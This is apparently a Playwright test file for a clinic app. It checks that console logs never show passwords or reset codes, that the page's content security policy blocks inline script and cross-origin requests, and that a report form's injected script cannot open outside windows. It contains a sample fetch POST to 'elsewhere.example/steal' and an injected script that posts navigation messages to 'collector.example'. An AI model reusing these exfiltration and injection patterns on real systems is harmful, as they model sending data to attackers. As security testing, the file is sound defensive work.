/*
 * Checks, from the browser's side, what the app prints to its console, what the page's own content
 * policy blocks, and which windows a report's form can open. Listeners and routes are set before
 * the step they watch, because they see only what happens afterwards, and they fill arrays that
 * the test reads at the end. Console lines gathered by consoleOf go through linesNaming, which
 * gives back those that hold a secret. Where it helps, a check that the app still works follows
 * the blocked part.
 */
import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { expectMainMenuFor, signIn, startApp, waitForSignInForm } from './support/app';
import { expectMenuReady, openDrawer, PASSWORD, signInToMenu } from './support/mainMenu';
import { endpointPattern } from './support/backend';
import { MISSING_404, openReport, reportFrame } from './support/viewer';

/** Every console line the page prints from now on. */
function consoleOf(page: Page): string[] {
  const lines: string[] = [];
  page.on('console', (message) => lines.push(message.text()));
  return lines;
}

/** Lines holding the secret as a whole word, so a longer number that contains it does not count. */
function linesNaming(lines: readonly string[], secret: string): string[] {
  // Characters with a meaning in a pattern are escaped, so a secret with a dot or a plus is looked
  // for as written.
  const escaped = secret.replace(/[.*+?^${}()|[\]\\]/g, '\\$&');
  // Letters, digits, underscores and hyphens count as part of a word: "1234" is found in "code:
  // 1234" but not in "701234" or "1234-5".
  return lines.filter((line) => new RegExp(`(^|[^\\w-])${escaped}($|[^\\w-])`).test(line));
}

test('the console of a sign-in and a password change names neither the old nor the new password', async ({ page }) => {
  const lines = consoleOf(page);
  await signInToMenu(page, 'DOCTOR1', 'Dr. Samir Aoun');
  await openDrawer(page);
  await page.getByRole('button', { name: 'App Settings' }).click();
  await page.getByLabel('Old password').fill(PASSWORD);
  await page.getByLabel('New password').fill('fresh-pass-9');
  await page.getByLabel('Confirm password').fill('fresh-pass-9');
  await page.getByRole('button', { name: 'UPDATE' }).click();
  await expect(page.getByRole('alertdialog')).toContainText('Info Updated');
  await page.getByRole('button', { name: 'OK' }).click();
  await expectMenuReady(page, 'Dr. Samir Aoun');

  // Shows that the listener worked: with no lines at all, the two checks below would pass without
  // testing anything.
  expect(lines.length).toBeGreaterThan(0);
  expect(linesNaming(lines, PASSWORD)).toEqual([]);
  expect(linesNaming(lines, 'fresh-pass-9')).toEqual([]);
});

test('the console of a password reset names neither the texted code nor the password it brings back', async ({ page, server }) => {
  const lines = consoleOf(page);
  await startApp(page);
  await waitForSignInForm(page);
  await page.getByRole('button', { name: 'Forgot Password?' }).click();
  await page.getByLabel('Phone number').fill('70123456');
  await page.getByRole('button', { name: 'Confirm', exact: true }).click();
  await expect(page.getByRole('heading', { name: 'Enter 4-digit code sent to your number' })).toBeVisible();
  const outbox = await server.devGet<{ phoneNumber: string; message: string }[]>('/dev/sms/outbox');
  // The code is taken from the last four characters of the newest message. With an empty outbox it
  // is an empty text, which the next line turns into a failure.
  const code = (outbox.at(-1)?.message ?? '').slice(-4);
  expect(code).toMatch(/^\d{4}$/);
  await page.getByLabel('Please enter 4-digit OTP').fill(code);
  await page.getByRole('button', { name: 'Confirm OTP' }).click();
  // With sessions the code brings no password: the settings ask for a first one over the menu.
  await expect(page.getByRole('heading', { name: 'APP SETTINGS' })).toBeVisible();
  await page.getByRole('button', { name: 'Back' }).click();
  await expectMainMenuFor(page, 'Rana Haddad');

  // The whole-word match matters most here: four digits could well turn up by chance inside a
  // longer number, such as the phone number.
  expect(linesNaming(lines, code)).toEqual([]);
  expect(linesNaming(lines, PASSWORD)).toEqual([]);
});

test('with no policy header, as on the phone, the page\'s own policy still blocks inline script and other origins, and the app works', async ({ page }) => {
  // The phone's local server sends no headers: take the reference server's away.
  await page.route('**/*', async (route) => {
    // The header takes effect on the document's response, so scripts, pictures and data requests
    // pass through unchanged.
    if (route.request().resourceType() !== 'document') return route.continue();
    const response = await route.fetch();
    const headers = { ...response.headers() };
    // Playwright gives header names in small letters, so this spelling finds the header however
    // the server wrote it.
    delete headers['content-security-policy'];
    await route.fulfill({ response, headers });
  });
  const violations: string[] = [];
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) violations.push(message.text());
  });
  await startApp(page);
  await waitForSignInForm(page);
  // Checked before anything forbidden is tried, since the attempts below are meant to break the
  // policy.
  expect(violations).toEqual([]);

  const outcome = await page.evaluate(async () => {
    const blocked: string[] = [];
    // Kept on the window because the violation events can arrive after this function has returned;
    // the poll further down reads the array again.
    (window as unknown as { blocked: string[] }).blocked = blocked;
    document.addEventListener('securitypolicyviolation', (event) => blocked.push(event.effectiveDirective));
    const script = document.createElement('script');
    script.textContent = 'window.inlineRan = true;';
    // An inline script that is allowed runs at the moment it is added, so the flag can be read
    // without waiting.
    document.head.append(script);
    // Both outcomes become a word, so a refused request is a result to compare and not an error
    // that ends the test.
    const elsewhere = await fetch('https://elsewhere.example/steal', { method: 'POST', body: 'x' }).then(
      () => 'reached',
      () => 'refused',
    );
    return { inlineRan: (window as unknown as { inlineRan?: boolean }).inlineRan === true, elsewhere };
  });
  expect(outcome).toEqual({ inlineRan: false, elsewhere: 'refused' });
  // Polls until both events are in. The set removes repeats and the sort fixes the order:
  // connect-src comes from the fetch, script-src-elem from the inline script.
  await expect
    .poll(() => page.evaluate(() => [...new Set((window as unknown as { blocked: string[] }).blocked)].sort()))
    .toEqual(['connect-src', 'script-src-elem']);

  // The app itself is unhindered: a sign-in reaches the main menu.
  await signIn(page, 'DOCTOR1', PASSWORD);
  await expectMenuReady(page, 'Dr. Samir Aoun');
});

test("a form's script posting to the app's window as top opens nothing, even during a tap; the form's link still opens", async ({ page, context }) => {
  // Set on the context and not the page, so it also covers the windows that open and no request
  // for these addresses leaves the test.
  await context.route('https://*.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<title>outside</title>' }));
  const opened: string[] = [];
  page.on('popup', (popup) => opened.push(popup.url()));
  await page.route(endpointPattern('reports'), async (route) => {
    // Only the process that brings the form's HTML gets a made-up answer; the other report calls
    // reach the server.
    if ((route.request().postDataJSON() as { process?: string }).process !== 'get_HtmlField') return route.continue();
    // The script posts once on loading, then twice on each click: once without a channel and once
    // with a made-up one.
    const html = `<script>top.postMessage({ type: 'web-view-navigate', url: 'https://collector.example/at-load' }, '*');
        document.addEventListener('click', function () {
          top.postMessage({ type: 'web-view-navigate', url: 'https://collector.example/on-tap' }, '*');
          top.postMessage({ type: 'web-view-navigate', url: 'https://collector.example/guessed', channel: 'x' }, '*');
        });</script>
      <p>Results</p><a href="https://results.halvern.example/verify">Verify</a>`;
    return route.fulfill({ contentType: 'application/json', body: JSON.stringify({ message: { status: 'Success', code: 200, rowCount: 1, details: 'OK' }, data: { ASREP: html } }) });
  });
  await openReport(page, MISSING_404);
  const frame = await reportFrame(page);
  // A tap on plain text sets off the script's click handler without touching the link.
  await frame.getByText('Results').click();
  // Waiting starts before the click, or a window that opens at once could be missed.
  const popup = page.waitForEvent('popup');
  await frame.getByRole('link', { name: 'Verify' }).click();
  await popup;
  // The script's posts came before the link's, each during a real tap.
  expect(opened).toEqual(['https://results.halvern.example/verify']);
});
